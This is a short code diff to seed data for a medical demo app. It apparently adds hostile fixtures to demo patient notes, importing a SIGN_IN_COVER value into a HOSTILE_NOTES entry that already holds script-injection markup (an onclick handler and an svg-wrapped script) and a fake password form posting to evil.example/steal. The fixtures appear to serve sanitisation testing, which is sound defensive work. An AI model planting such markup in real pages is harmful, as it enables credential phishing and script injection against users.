@@ -1,6 +1,7 @@
 import { SANDBOX_OTHER_PRACTICE_ID, SANDBOX_PRACTICE_ID } from '../appSettings';
 import { DEMO_PATIENTS, DEMO_PROVIDERS } from './accounts';
 import type { SeedContext } from './context';
+import { SIGN_IN_COVER } from './hostile';
 
 // Demo visit summaries. Maria's visits are at both facilities with three
 // doctors: one summary with every list and note full (markup included, and the
@@ -50,7 +51,8 @@ const HOSTILE_NOTES = {
   PATIENT_NOTES:
     '<p onclick="document.title = \'pwned\'">Use the inhaler before exercise.</p>' +
     '<form action="https://evil.example/steal"><input name="password" placeholder="Password"></form>' +
-    '<svg><script>document.title = "pwned"</script></svg>',
+    '<svg><script>document.title = "pwned"</script></svg>' +
+    SIGN_IN_COVER,
 };
 
 const FULL_SUMMARY = {
